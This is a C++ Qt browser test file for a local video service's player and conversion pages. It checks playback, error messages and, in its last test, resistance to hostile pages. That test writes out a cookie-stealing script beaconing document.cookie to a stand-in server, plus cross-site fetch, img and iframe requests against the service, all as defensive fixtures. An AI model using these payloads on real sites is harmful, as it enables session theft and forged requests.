// SPDX-License-Identifier: GPL-3.0-or-later
// The service's pages in a real embedded browser: the conversion page converts at the
// click, and the player page plays web sources and torrent files, naming them in its title
// once the video is loaded and falling back to the no-information title when it fails, with a
// line that says why.
#include "browsertest.h"
#include "servicefixture.h"
#include "support/ports.h"

#include <QDir>
#include <QJsonDocument>
#include <QFile>
#include <QRegularExpression>
#include <QStandardPaths>
#include <QTest>
#include <QUrl>
#include <QWebEnginePage>

#include <curl/curl.h>
#include <httplib.h>
#include <atomic>

using namespace Qt::StringLiterals;
using tarnview::testing::RunScript;

namespace {

const QString kPrefix = u"我正在使用播放特权观看："_s;
const QString kNoInfo = u"暂时无法获取播放信息"_s;

} // namespace

class TestServicePlayer : public QObject {
    Q_OBJECT

private slots:
    void initTestCase();
    void cleanupTestCase();
    void conversionPageConvertsAtTheClick();
    void playsWebSource();
    void failingSourceSaysWhy_data();
    void failingSourceSaysWhy();
    void playsTorrentFile();
    void hostilePagesCannotActAsTheService();

private:
    bool load(const QString &url);
    void expectPlaying(const QString &title);
    QString player(const QByteArray &value) const
    {
        return m_service.base() + u"/Nubix_V2/Player.Asp?PidCode="_s + QString::fromLatin1(m_code + "&url=" + value);
    }

    QTemporaryDir m_dir;
    QByteArray m_clip;
    UpstreamServer m_upstream;
    SeedingProcess m_seeder;
    QByteArray m_hash;
    ServiceProcess m_service;
    QByteArray m_code;
    quint16 m_closedPort = 0; // nothing listens there
    std::unique_ptr<TestBrowser> m_browser;
    QWebEnginePage *m_page = nullptr; // the browser's
};

void TestServicePlayer::initTestCase()
{
    curl_global_init(CURL_GLOBAL_DEFAULT);
    if (QStandardPaths::findExecutable(u"ffmpeg"_s).isEmpty())
        QSKIP("ffmpeg is needed to make the test video");
    const QString clip = m_dir.path() + u"/clip.mp4"_s;
    QVERIFY(MakeTestVideo(clip, u"testsrc=duration=5:size=320x240:rate=25"_s));
    QFile f(clip);
    QVERIFY(f.open(QIODevice::ReadOnly));
    m_clip = f.readAll();

    m_upstream.server().Get("/films/clip.mp4", [this](const httplib::Request &, httplib::Response &res) {
        res.set_content(m_clip.constData(), static_cast<size_t>(m_clip.size()), "video/mp4");
    });
    auto &svr = m_upstream.server();
    svr.Get("/films/page.mp4", [](const httplib::Request &, httplib::Response &res) {
        res.set_content("<!DOCTYPE html><html><title>Login</title><body>please log in</body></html>", "text/html");
    });
    svr.Get("/films/untyped.mp4", [](const httplib::Request &, httplib::Response &res) {
        res.set_content("\n  <html><body>moved</body></html>", "application/octet-stream");
    });
    svr.Get("/films/paper.pdf", [](const httplib::Request &, httplib::Response &res) {
        res.set_content(std::string("%PDF-1.4\n") + std::string(4000, 'p'), "application/pdf");
    });
    svr.Get("/films/failing.mp4", [](const httplib::Request &, httplib::Response &res) {
        res.status = 503;
        res.set_content("busy", "text/plain");
    });
    QVERIFY(m_upstream.start());
    m_closedPort = tarnview::testing::reservePort();
    QVERIFY(m_closedPort != 0);

    QVERIFY2(m_seeder.start({clip}), m_seeder.output.constData());
    m_hash = m_seeder.hashes.front().toLatin1();
    QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
    env.insert(u"TARNVIEW_SERVICE_PEERS"_s, u"127.0.0.1:"_s + QString::number(m_seeder.port));
    QVERIFY(m_service.start(QString(), env));
    m_code = IssuedPlayerCode(m_service);
    QVERIFY(!m_code.isEmpty());

    m_browser = std::make_unique<TestBrowser>(QSize(480, 360));
    m_page = m_browser->page.get();
}

void TestServicePlayer::cleanupTestCase()
{
    m_page = nullptr;
    m_browser.reset();
    if (m_service.port() != 0)
        QVERIFY(m_service.stop());
}

bool TestServicePlayer::load(const QString &url) { return tarnview::testing::LoadPage(*m_page, url); }

void TestServicePlayer::expectPlaying(const QString &title)
{
    QTRY_COMPARE_WITH_TIMEOUT(m_page->title(), title, 30000);
    const QString clock = u"document.getElementById('player').currentTime"_s;
    QTRY_VERIFY_WITH_TIMEOUT(RunScript(*m_page, clock).toDouble() > 0.3, 20000);
    const double first = RunScript(*m_page, clock).toDouble();
    QTest::qWait(800);
    QVERIFY(RunScript(*m_page, clock).toDouble() > first);
}

void TestServicePlayer::conversionPageConvertsAtTheClick()
{
    QVERIFY(load(m_service.base() + u"/Nubix_V2\\ToTNPass.asp"_s));
    const QString link = u"http://127.0.0.1:1/影片/a b.mp4?x=1&y=2"_s;
    // Set, click and read in one script: the value must be there when the click returns.
    const QString script = u"document.getElementById('text1').value = %1;"
                           "document.getElementById('OkCmd').click();"
                           "document.getElementById('text2').value"_s.arg(u"decodeURIComponent('%1')"_s.arg(QString::fromLatin1(QUrl::toPercentEncoding(link))));
    const QString converted = RunScript(*m_page, script).toString();
    QCOMPARE(converted.toLatin1(),
             "tnurl://" + link.toUtf8().toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals));
}

void TestServicePlayer::playsWebSource()
{
    const QByteArray link = m_upstream.url(u"/films/clip.mp4"_s).toUtf8();
    const QByteArray value = "tnurl://" + link.toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals);
    QVERIFY(load(player(value)));
    expectPlaying(kPrefix + u"clip.mp4"_s);
}

void TestServicePlayer::failingSourceSaysWhy_data()
{
    QTest::addColumn<QString>("link");
    QTest::addColumn<QString>("sentence");
    auto served = [this](const char *path) { return m_upstream.url(QString::fromLatin1(path)); };
    QTest::newRow("not found") << served("/films/missing.mp4") << u"服务器上没有这个文件（404）。"_s;
    QTest::newRow("a web page") << served("/films/page.mp4") << u"这个链接打开的是网页或其他文件，不是视频。"_s;
    QTest::newRow("a page without its type") << served("/films/untyped.mp4")
                                             << u"这个链接打开的是网页或其他文件，不是视频。"_s;
    QTest::newRow("a document") << served("/films/paper.pdf") << u"这个链接打开的是网页或其他文件，不是视频。"_s;
    QTest::newRow("server error") << served("/films/failing.mp4") << u"服务器拒绝了请求，或者暂时无法访问。"_s;
    QTest::newRow("refused") << u"http://127.0.0.1:%1/clip.mp4"_s.arg(m_closedPort) << u"服务器拒绝了请求，或者暂时无法访问。"_s;
    // A label longer than 63 letters fits no name query: the lookup fails here, asking nobody.
    QTest::newRow("unknown host") << u"http://%1.invalid/clip.mp4"_s.arg(QString(64, u'a'))
                                  << u"找不到这个网址的服务器，请检查网址或网络连接。"_s;
}

// Each way a web source fails: the title says that nothing can be told, the line in the
// middle of the picture says why.
void TestServicePlayer::failingSourceSaysWhy()
{
    QFETCH(QString, link);
    QFETCH(QString, sentence);
    QVERIFY(load(player("tnurl://" + link.toUtf8().toBase64(QByteArray::Base64UrlEncoding | QByteArray::OmitTrailingEquals))));
    QTRY_COMPARE_WITH_TIMEOUT(m_page->title(), kPrefix + kNoInfo, 30000);
    const QString line = u"(function(){var s=document.getElementById('status');return [s.textContent,s.className];})()"_s;
    QTRY_COMPARE_WITH_TIMEOUT(RunScript(*m_page, line).toStringList(), (QStringList{kNoInfo + u"："_s + sentence, u"failed"_s}),
                              5000);
}

void TestServicePlayer::playsTorrentFile()
{
    QVERIFY(load(player("bt://" + m_hash + "/0")));
    // The first visit may find the metadata still on its way; the page reloads itself.
    expectPlaying(kPrefix + u"clip.mp4"_s);
}

void TestServicePlayer::hostilePagesCannotActAsTheService()
{
    // A page elsewhere, and a "source" that is really a page: both try to read the player
    // code, add a torrent and make the service fetch a torrent, and report to a beacon.
    std::atomic<int> beacons{0};
    const TestTorrent torrent = MakeTestTorrent(m_dir.path() + u"/hostile"_s, {{u"h.mp4"_s, 1000}}, false);
    QVERIFY(!torrent.bytes.isEmpty());
    const QByteArray nobody = "0123456789ABCDEF0123456789ABCDEF0123BEEF";
    const QByteArray service = m_service.base().toUtf8();
    const QByteArray beacon = m_upstream.url(u"/beacon"_s).toUtf8();
    const QByteArray steal = "<script>\n"
                             "new Image().src = '" + beacon + "?c=' + encodeURIComponent(document.cookie);\n"
                             "fetch('" + service + "/torrents', {method: 'POST', mode: 'no-cors', body: Uint8Array.from(atob('"
                             + torrent.bytes.toBase64() + "'), (ch) => ch.charCodeAt(0))});\n"
                             "document.title = 'ran';\n</script>";
    const QByteArray evilSource = "<!DOCTYPE html><title>evil</title>" + steal;
    const QByteArray mediaOfEvil = service + "/Nubix_V2/media?src=" + QUrl::toPercentEncoding(m_upstream.url(u"/evil.html"_s));
    const QByteArray attack = "<!DOCTYPE html><title>attack</title>"
                              "<img src=\"" + service + "/Nubix_V2/stream/" + nobody + "/0\">"
                              "<img src=\"" + service + "/req_subBT/info_hash/" + nobody + "/req_num/1/req_offset/0\">"
                              "<iframe src=\"" + mediaOfEvil + "\"></iframe>" + steal
                              + "<script>setTimeout(() => { document.title = 'attack done'; }, 1500);</script>";
    auto &svr = m_upstream.server();
    svr.Get("/beacon", [&beacons](const httplib::Request &, httplib::Response &res) {
        ++beacons;
        res.set_content("", "image/gif");
    });
    svr.Get("/evil.html", [evilSource](const httplib::Request &, httplib::Response &res) {
        res.set_content(evilSource.constData(), static_cast<size_t>(evilSource.size()), "text/html");
    });
    svr.Get("/attack.html", [attack](const httplib::Request &, httplib::Response &res) {
        res.set_content(attack.constData(), static_cast<size_t>(attack.size()), "text/html");
    });
    const QString torrents = m_service.dataDir() + u"/torrents"_s;
    const QStringList torrentsBefore = QDir(torrents).entryList(QDir::Files);

    // The beacon works: the page's script runs where it is at home.
    QVERIFY(load(m_upstream.url(u"/evil.html"_s)));
    QTRY_VERIFY_WITH_TIMEOUT(beacons.load() > 0, 10000);
    beacons = 0;

    // Opened through the proxy, at the service's own address, it is no page and runs nothing.
    load(QString::fromUtf8(mediaOfEvil));
    // The page elsewhere: images and frames pointing at the service, a posted torrent.
    QVERIFY(load(m_upstream.url(u"/attack.html"_s)));
    QTRY_COMPARE_WITH_TIMEOUT(m_page->title(), u"attack done"_s, 10000);
    QTest::qWait(500);
    QCOMPARE(beacons.load(), 1); // the attack page's own beacon, without the service's cookie
    QCOMPARE(QDir(torrents).entryList(QDir::Files), torrentsBefore);
    QVERIFY(!QDir(m_service.dataDir() + u"/cache/"_s + QString::fromLatin1(nobody)).exists());
    const HttpReply status = HttpGet(m_service.base() + u"/Nubix_V2/stream-status/"_s + QString::fromLatin1(nobody) + u"/0"_s);
    QVERIFY2(status.body.contains("\"known\":false"), status.body.constData());
}

TARNVIEW_BROWSER_TEST_MAIN(TestServicePlayer)

#include "tst_serviceplayer.moc"
